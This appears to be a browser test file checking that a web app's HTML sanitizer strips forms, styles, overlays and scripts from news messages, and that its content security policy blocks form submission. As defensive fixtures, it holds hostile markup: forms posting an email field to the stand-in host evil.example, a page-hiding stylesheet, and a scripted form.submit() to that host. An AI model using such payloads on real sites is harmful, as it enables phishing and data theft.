// Markup from the data in Chromium: the sanitizer's rules keep links, lists, emphasis and pictures and take
// out forms and styles; a news message with a form and a style sheet shows without them, and the page's
// policy refuses to send any form anywhere.
import { mkdtempSync, readFileSync, rmSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import type { Browser, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { ROOT } from "../shared/fair.ts";
import { MARKUP_RULES } from "../src/ui/sanitize.ts";
import { useServedApp } from "./support/app.ts";
import { launchBrowser, openPhone } from "./support/browser.ts";

/**
 * Runs DOMPurify inside a real browser page and compares its output as an exact string, then
 * follows one published message through the running app. The first suite needs no server: it
 * injects the library into a blank page and cleans each row of the table there, with the rules
 * imported from the app's own module. The second starts the app on a temporary data directory,
 * publishes over HTTP with the organiser token and reads the message as a visitor does. That suite
 * also submits a form built by script, which the sanitizer never sees, so only the page's policy
 * can stop it.
 */
const PATIENCE = { timeout: 20000 };
const TOKEN = "e2e-markup-token";
/**
 * Read as text because the blank page has no server to load it from. A missing file throws here,
 * before any test is registered.
 */
const PURIFY = readFileSync(join(ROOT, "node_modules", "dompurify", "dist", "purify.min.js"), "utf8");

/**
 * Types only. Both are optional because neither exists until the script tag or the init script has
 * run in the page.
 */
declare global {
  interface Window {
    DOMPurify?: { sanitize(html: string, rules: unknown): string };
    formViolations?: string[];
  }
}

// The markup as written, and what of it stays.
const CASES: [string, string, string][] = [
  [
    "a link that opens outside",
    '<a href="https://x.example" target="_blank">x</a>',
    '<a href="https://x.example" target="_blank">x</a>',
  ],
  ["a list", "<ul><li>one</li><li>two</li></ul>", "<ul><li>one</li><li>two</li></ul>"],
  [
    "emphasis",
    "<b>b</b> <i>i</i> <em>em</em> <strong>s</strong>",
    "<b>b</b> <i>i</i> <em>em</em> <strong>s</strong>",
  ],
  ["a picture", '<img src="https://x.example/a.png" alt="a">', '<img src="https://x.example/a.png" alt="a">'],
  ["a line break and a paragraph", "one<br><p>two</p>", "one<br><p>two</p>"],
  [
    "a form that posts elsewhere",
    '<form action="https://evil.example/"><input name="q"><button>Go</button></form>after',
    "after",
  ],
  ["a button's own target", '<button formaction="https://evil.example/">Tap</button>', ""],
  ["a text field and a choice", "<textarea>t</textarea><select><option>o</option></select>", ""],
  ["a style sheet", "<style>body { display: none }</style>text", "text"],
  ["a linked style sheet", '<link rel="stylesheet" href="https://evil.example/x.css">text', "text"],
  ["a style attribute that lays a box over the page", '<p style="position:fixed;inset:0">p</p>', "<p>p</p>"],
  ["a script", "<script>window.x = 1</script>text", "text"],
];

describe("the markup rules in Chromium", () => {
  let browser: Browser;
  let page: Page;

  beforeAll(async () => {
    browser = await launchBrowser();
    page = await browser.newPage();
    // No address of the app is loaded, so its policy does not apply here and the rules are tested
    // alone.
    await page.setContent("<!doctype html><title>rules</title>");
    await page.addScriptTag({ content: PURIFY });
  });

  afterAll(async () => {
    // The browser is still undefined if the launch failed, and this hook runs even then.
    await browser?.close();
  });

  it.each(CASES)("%s", async (_case, html, kept) => {
    // The callback runs in the browser and cannot see this file's variables, so markup and rules
    // travel as one serialised argument. The const assertion keeps the pair a tuple, each part
    // with its own type.
    const cleaned = await page.evaluate(([markup, rules]) => window.DOMPurify?.sanitize(markup, rules), [
      html,
      MARKUP_RULES,
    ] as const);
    // If the library did not load, the result is undefined, which fails even the rows that expect
    // an empty string.
    expect(cleaned).toBe(kept);
  });
});

describe("a news message with a form and a style sheet", () => {
  const store = mkdtempSync(join(tmpdir(), "organiser-markup-"));
  const app = useServedApp("showcase", { ORGANISER_TOKEN: TOKEN, ORGANISER_DATA_DIR: store });
  afterAll(() => rmSync(store, { recursive: true, force: true }));

  it("shows the message without them, and the page sends no form anywhere", async () => {
    // Published before the page opens, so this test does not depend on a push reaching it.
    const published = await fetch(new URL("/organiser/news", app.server.url), {
      method: "POST",
      headers: { authorization: `Bearer ${TOKEN}`, "content-type": "application/json" },
      body: JSON.stringify({
        title: "Win a bike",
        message:
          '<style>body { display: none }</style><b>Tell us</b> <form action="https://evil.example/"><input name="email"><button>Send</button></form><a href="https://fair.example/bike">how</a>',
        url: "https://fair.example/bike",
      }),
    });
    expect(published.status).toBe(201);
    const { context, page, errors } = await openPhone(app.browser);
    try {
      // Must be added before the page is opened: init scripts run ahead of the page's own scripts
      // in each new document.
      await page.addInitScript(() => {
        window.formViolations = [];
        document.addEventListener("securitypolicyviolation", (event) => {
          window.formViolations?.push(`${event.violatedDirective} ${event.blockedURI}`);
        });
      });
      await page.goto(app.server.url);
      await expect.poll(() => page.locator("#pages > #homepage").count(), PATIENCE).toBe(1);
      await page.evaluate(() => {
        location.hash = "#news";
      });
      const row = page.locator(".newsitem-row", { hasText: "Win a bike" });
      await expect.poll(() => row.count(), PATIENCE).toBe(1);
      await row.locator("a").first().click();
      const message = page.locator("#newsitem-view .newsitem-message");
      // Waiting for the message first gives the zero count below its meaning; on a screen not yet
      // drawn it would pass too.
      await expect.poll(() => message.count(), PATIENCE).toBe(1);
      expect(await message.locator("form, input, button, style").count()).toBe(0);
      // The bold text, the space and the link's text remain; the button's "Send" went with the
      // form.
      expect(await message.innerText()).toBe("Tell us how");
      expect(await message.locator("a").getAttribute("href")).toBe("https://fair.example/bike");
      expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe("none");

      // A form put into the page by any other way is not sent either.
      await page.evaluate(() => {
        const form = document.createElement("form");
        form.action = "https://evil.example/";
        form.method = "get";
        document.body.append(form);
        // A scripted submit fires no submit event, so no handler in the page could be what stops
        // it.
        form.submit();
      });
      await expect
        .poll(() => page.evaluate(() => window.formViolations ?? []))
        .toContainEqual(expect.stringMatching(/^form-action https:\/\/evil\.example/));
      // A form that was sent would have navigated the page to the other origin.
      expect(new URL(page.url()).origin).toBe(new URL(app.server.url).origin);
      expect(errors).toEqual([]);
    } finally {
      await context.close();
    }
  });
});
